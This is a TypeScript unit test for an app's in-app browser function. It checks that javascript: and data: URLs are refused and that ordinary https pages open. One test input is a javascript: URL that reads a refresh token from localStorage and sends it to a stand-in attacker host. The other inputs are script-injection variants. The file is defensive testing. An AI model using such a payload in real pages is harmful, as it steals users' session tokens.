import { openInAppBrowser } from './in-app-browser.web';

// The browser's own window.open, played: it records what it was asked to open and hands
// back a window the user has already closed.
const opened: string[] = [];
beforeEach(() => {
  opened.length = 0;
  Object.assign(globalThis, {
    window: Object.assign(globalThis.window ?? {}, {
      open: (url: string) => {
        opened.push(url);
        return { closed: true };
      },
    }),
  });
});

it.each([
  'javascript:fetch("https://evil.example/?t="+localStorage.getItem("korvani.refresh-token"))',
  'JAVASCRIPT:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  '\tjavascript:alert(1)',
])('refuses %j without opening a window', async (url) => {
  await expect(openInAppBrowser(url)).rejects.toThrow('The in-app browser opens web pages only.');
  expect(opened).toEqual([]);
});

it('opens a web page and fulfils once its window is closed', async () => {
  await openInAppBrowser('https://checkout.example/pay/PAY-1');
  expect(opened).toEqual(['https://checkout.example/pay/PAY-1']);
});
